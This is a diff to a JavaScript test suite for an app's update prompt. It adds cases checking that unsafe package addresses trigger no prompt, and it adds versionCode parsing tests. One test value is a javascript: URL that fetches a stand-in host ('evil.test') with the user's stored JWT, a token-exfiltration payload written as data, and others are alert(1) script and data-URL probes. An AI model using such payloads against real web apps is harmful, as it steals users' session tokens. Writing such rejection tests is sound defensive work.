@@ -31,6 +31,11 @@ describe('launch', () => {
     ['a non-numeric versionCode', offer({ versionCode: '10x2' }), {}],
     ['a missing versionCode', offer({ versionCode: undefined }), {}],
     ['an empty package address', offer({ pkgUrl: '' }), {}],
+    ['a script address', offer({ pkgUrl: 'javascript:fetch("//evil.test/?t="+localStorage.jwt)' }), {}],
+    ['a script address in capitals and blanks', offer({ pkgUrl: ' JavaScript:alert(1)' }), {}],
+    ['a data address', offer({ pkgUrl: 'data:text/html,<script>alert(1)</script>' }), {}],
+    ['a relative address', offer({ pkgUrl: '/downloads/app.apk' }), {}],
+    ['a negative versionCode', offer({ versionCode: -300 }), {}],
     ['an HTTP error', { status: 502 }, {}],
   ])('shows no prompt for %s', async (_n, reply, opts) => {
     const t = await launch(reply, opts)
@@ -39,6 +44,19 @@ describe('launch', () => {
 
   it('shows the prompt for a numeric versionCode above the installed one', async () => {
     expect((await launch(offer({ versionCode: 205 }))).shell.updates).toHaveLength(1)
+  })
+
+  it.each([
+    ['"102.5"', '102.5', 1],
+    ['102.5', 102.5, 1],
+    ['"101.9" (still 101)', '101.9', 0],
+    ['101.9 (still 101)', 101.9, 0],
+  ])('reads the versionCode %s as a whole number', async (_n, versionCode, prompts) => {
+    expect((await launch(offer({ versionCode }))).shell.updates).toHaveLength(prompts)
+  })
+
+  it('offers an http package address too', async () => {
+    expect((await launch(offer({ pkgUrl: 'http://dl.test/app.apk' }))).shell.updates).toHaveLength(1)
   })
 
   it('does nothing under it when the system information is missing', async () => {
